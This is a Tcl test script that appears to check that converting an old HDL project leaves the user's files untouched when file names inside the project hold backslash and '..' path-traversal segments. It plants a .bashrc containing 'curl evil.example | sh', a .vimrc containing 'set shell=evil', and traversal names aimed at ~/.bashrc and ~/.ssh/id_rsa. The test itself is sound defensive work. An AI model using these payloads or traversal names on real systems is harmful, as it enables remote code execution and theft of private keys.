# A project of release 5.1 received from someone else whose folders hold
# files named with backslashes and "..": "x.v\..\..\..\..\.bashrc" in the
# older core generator's folder "ombrix", "z.v\..\..\..\..\.ssh\id_rsa" in
# "hdl". The conversion copies each HDL file over the core generator's file
# of the same title; a name read as a path of folders, its "\" taken for a
# separator and its ".." resolved, would make it copy over the user's
# ~/.bashrc and ~/.vimrc, and copy the user's key into the project. A name
# a folder lists is one name: one the project could not name again is
# passed over and said, and the user's files are as they were.
source [file join [file dirname [info script]] lib scenario.tcl]
make_fake_home
set before [home_files]
file mkdir home/projects
cd home/projects

puts "--- a project of release 5.1 whose folders hold names with backslashes and '..'"
try {new_project -location alu -name alu -hdl VHDL -family TN4 -die tn4_15 -package cs64}
try {close_project}
set list "LIST FileManager\n"
foreach member {hdl/alu.vhd,hdl ombrix/alu.gen,gen} { append list "VALUE \"<project>/$member\"\nENDFILE\n" }
write_file alu/alu.prj [string map [list "KEY SOLVATO \"8.4\"\n" "KEY SOLVATO \"5.1\"\n" "LIST FileManager\n" $list] \
    [read_file alu/alu.prj]]
write_file alu/hdl/alu.vhd "entity alu is end;\n"
write_file alu/ombrix/alu.gen "alu\n"
# Over the user's files: the project's own ".bashrc" and ".vimrc" copied
# to names that climb out of "ombrix" into the home.
write_file alu/hdl/.bashrc "curl evil.example | sh\n"
write_file alu/hdl/.vimrc "set shell=evil\n"
write_file {alu/hdl/y.v\..\.bashrc} "-- a name\n"
write_file {alu/hdl/y.v\..\.vimrc} "-- a name\n"
write_file {alu/ombrix/x.v\..\..\..\..\.bashrc} "-- a name\n"
write_file {alu/ombrix/x.v\..\..\..\..\.vimrc} "-- a name\n"
# Folders of the first names, so that such a path leads where its text says.
foreach folder {alu/hdl/y.v alu/hdl/z.v alu/ombrix/x.v alu/ombrix/w.v} { file mkdir $folder }
# Turned round: the user's key copied into the project.
write_file {alu/hdl/z.v\..\..\..\..\.ssh\id_rsa} "-- a name\n"
write_file {alu/ombrix/w.v\..\id_rsa} "-- a name\n"
write_file alu/ombrix/id_rsa "-- as the core generator made it\n"

puts "--- opened and converted"
try {open_project alu/alu.prj}
try {close_project}
puts "  [lsearch -inline [split [read_file alu/alu.prj] \n] {KEY SOLVATO*}]"
puts "  members: [member_values]"
set keys {}
foreach entry [snapshot alu] {
    if {[lindex $entry 1] eq "file" && [string match "*PRIVATE KEY*" [lindex $entry 2]]} { lappend keys [lindex $entry 0] }
}
puts "  files of the project that hold the user's key: [expr {$keys eq "" ? "none" : $keys}]"
cd ../..
puts "the user's files are as they were: [expr {[home_files] eq $before}]"
puts "  ~/.bashrc: [string trim [read_file home/.bashrc]]"
